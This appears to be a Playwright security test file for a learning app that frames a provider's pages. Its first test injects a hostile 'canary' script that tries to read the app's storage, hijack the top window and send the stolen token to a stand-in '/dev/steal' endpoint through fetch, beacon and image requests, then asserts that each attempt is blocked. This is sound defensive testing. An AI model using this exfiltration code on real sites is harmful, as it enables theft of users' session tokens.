import { expect, test, type Frame, type Page } from '@playwright/test';

import { resetStandIn, signIn } from './helpers';
import { courseDetails, homeTab } from './pages/catalogue';
import { MessagesPage } from './pages/messages';
import { openFromAccount, recordOpenedAddresses } from './pages/support';

// The provider's pages live on the stand-in's second origin, the port after the app's.
const pagesOrigin = (baseURL: string | undefined) => {
  const url = new URL(baseURL ?? 'http://127.0.0.1:8080');
  url.port = String(Number(url.port) + 1);
  return url.origin;
};

const UNIQUE_IDENTIFIER_KEY = '5F0C2A9E-7B1D-4C3E-9A6F-2D8B4E1C7A30';

type Report = Record<string, unknown> & { loot: string; done: boolean };

// What a page of the provider could do if it were hostile or taken over: it runs as the page's
// own script (with the page's nonce), reads what it can and tries every road out.
const CANARY = (appOrigin: string) => `(function () {
  var report = (window.__canary = { done: false, loot: '' });
  function attempt(name, action) {
    try { report[name] = String(action()); } catch (error) { report[name] = 'blocked: ' + error.name; }
  }
  attempt('appStorage', function () { return JSON.stringify(Object.entries(window.parent.localStorage)); });
  attempt('appDocument', function () { return window.top.document.body.innerText.length; });
  attempt('ownStorage', function () { return JSON.stringify(Object.entries(window.localStorage)); });
  attempt('topNavigation', function () { window.top.location.href = location.origin + '/stolen-window'; return 'asked'; });
  report.loot = [report.appStorage, report.appDocument, report.ownStorage].join('|');
  var away = '${appOrigin}/dev/steal?d=' + encodeURIComponent(report.loot);
  attempt('fetchAway', function () { fetch(away, { method: 'POST', mode: 'no-cors', body: report.loot }).catch(function () {}); return 'asked'; });
  attempt('beaconAway', function () { return navigator.sendBeacon(away, report.loot); });
  attempt('imageAway', function () { new Image().src = away; return 'asked'; });
  attempt('fetchHome', function () { fetch(location.origin + '/steal', { method: 'POST', body: report.loot }).catch(function () {}); return 'asked'; });
  attempt('toParent', function () { window.parent.postMessage({ loot: report.loot }, '*'); return 'asked'; });
  setTimeout(function () { report.done = true; }, 500);
})();`;

const CANARY_LINKS = `<div class="card" id="canary">
<a id="canary.top" href="/apps/terms-of-service" target="_top">Terms, at the top</a>
<a id="canary.script" href="javascript:document.body.innerHTML='taken'">Run a script</a>
<a id="canary.mail" href="MAILTO:support@qelvora.example">Write to us</a>
</div>`;

async function appToken(page: Page): Promise<string> {
  const token = await page.evaluate(
    () => Object.entries(localStorage).find(([key]) => key.endsWith('velmira.userToken'))?.[1],
  );
  expect(token).toEqual(expect.any(String));
  return token!;
}

async function frameAt(page: Page, url: string): Promise<Frame> {
  await expect.poll(() => page.frames().some((frame) => frame.url().startsWith(url))).toBe(true);
  return page.frames().find((frame) => frame.url().startsWith(url))!;
}

test('a framed page can neither read the app’s storage, nor move its window, nor send the token away', async ({
  page,
  baseURL,
}) => {
  const site = pagesOrigin(baseURL);
  const sent: string[] = [];
  // Only what reached a server: the browser lists requests that its policy stopped as failed.
  page.on('requestfinished', (request) => sent.push(`${request.url()} ${request.postData() ?? ''}`));
  const opened = await recordOpenedAddresses(page);
  await resetStandIn(page);
  await signIn(page, 'Individual');
  const token = await appToken(page);
  const appAddress = page.url();

  // The FAQ as the provider serves it, its own policy and nonce kept, with the hostile script in.
  await page.route(`${site}/apps/faq/`, async (route) => {
    const response = await route.fetch();
    const nonce = /'nonce-([^']+)'/.exec(response.headers()['content-security-policy'] ?? '')?.[1];
    expect(nonce).toBeTruthy();
    const body = (await response.text()).replace(
      '</main>',
      `${CANARY_LINKS}<script nonce="${nonce}">${CANARY(new URL(appAddress).origin)}</script></main>`,
    );
    await route.fulfill({ response, body });
  });
  await openFromAccount(page, 'FAQ');
  const faq = await frameAt(page, `${site}/apps/faq/`);
  // The address bar follows the app's screens: this is the FAQ screen's own address.
  const screenAddress = page.url();
  await expect
    .poll(() => faq.evaluate(() => (window as unknown as { __canary?: Report }).__canary?.done))
    .toBe(true);
  const report = await faq.evaluate(() => (window as unknown as { __canary: Report }).__canary);

  expect(report.appStorage).toMatch(/^blocked: SecurityError/);
  expect(report.appDocument).toMatch(/^blocked: SecurityError/);
  expect(report.loot).not.toContain(token);
  // The app's window stayed where it was, and nothing carried the token anywhere.
  expect(page.url()).toBe(screenAddress);
  await expect(page.getByTestId('staticContent.screen')).toBeVisible();
  expect(sent.filter((line) => line.includes('steal') && !line.startsWith(`${site}/steal`))).toEqual([]);
  expect(
    sent.filter((line) => line.includes(token) && !line.startsWith(new URL(appAddress).origin + '/api/')),
  ).toEqual([]);

  // The page's links still go through the app's rule: mail to the opener, a script nowhere,
  // and a link aimed at the app's window loads in the frame.
  const links = page.frameLocator('[data-testid="staticContent.page.view"] iframe');
  await links.locator('[id="canary.mail"]').click();
  // The browser writes the scheme of a link in lower case.
  await expect.poll(async () => (await opened()).at(-1)).toMatch(/^mailto:support@qelvora\.example$/i);
  await expect(links.getByRole('heading', { name: 'Frequently asked questions' })).toBeVisible();
  await links.locator('[id="canary.script"]').click();
  await links.locator('[id="canary.top"]').click();
  await expect(links.getByRole('heading', { name: 'Terms of Service' })).toBeVisible();
  expect(page.url()).toBe(screenAddress);
  await expect(page.getByTestId('staticContent.screen')).toBeVisible();
});

test('a page hands its entry to the app without sharing its storage, and opens with no refused script', async ({
  page,
  baseURL,
}) => {
  const site = pagesOrigin(baseURL);
  const errors: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error') errors.push(message.text());
  });
  await resetStandIn(page);
  await signIn(page, 'Individual');
  // What the app window receives from its frames.
  await page.evaluate(() => {
    const seen: unknown[] = [];
    (window as unknown as { __seen: unknown[] }).__seen = seen;
    window.addEventListener('message', (event) => seen.push(event.data));
  });

  await openFromAccount(page, 'Terms and Conditions');
  const terms = await frameAt(page, `${site}/apps/terms-of-service`);
  await expect(terms.getByRole('heading', { name: 'Terms of Service' })).toBeVisible();
  const entry = await terms.evaluate((key) => localStorage.getItem(key), UNIQUE_IDENTIFIER_KEY);
  expect(entry).toMatch(/\S/);
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { __seen: unknown[] }).__seen))
    .toContainEqual({ type: 'velmira-frame', event: 'message', data: entry });
  expect(await page.evaluate((key) => localStorage.getItem(key), UNIQUE_IDENTIFIER_KEY)).toBeNull();

  // A course page, opened the way every one is: no script of the app's is refused on the way.
  await page.getByTestId('header.back').last().click();
  await page.getByTestId('dashboard.tab.home').click();
  const home = homeTab(page);
  await home.waitForCatalogue();
  await home.search.fill('engine optim');
  await home.card('Search Engine Optimisation in Practice').click();
  await expect(courseDetails(page).pageHeading).toHaveText('Search Engine Optimisation in Practice');
  expect(errors.filter((text) => /Content Security Policy|inline script/i.test(text))).toEqual([]);
});

test('a link in a notification loads the provider’s page in the notification’s frame, never in the app’s window', async ({
  page,
  baseURL,
}) => {
  await resetStandIn(page);
  await signIn(page, 'Individual');
  const messages = new MessagesPage(page);
  await messages.open();
  await messages.showAll();
  await messages.openRow('New Course');
  const messageAddress = page.url();
  await messages.content().getByRole('link', { name: 'Python for Data Analysis' }).click();
  await expect(
    messages.content().getByRole('heading', { name: 'Python for Data Analysis', level: 1 }),
  ).toBeVisible();
  await frameAt(page, `${pagesOrigin(baseURL)}/courses/python-for-data-analysis`);
  expect(page.url()).toBe(messageAddress);
});
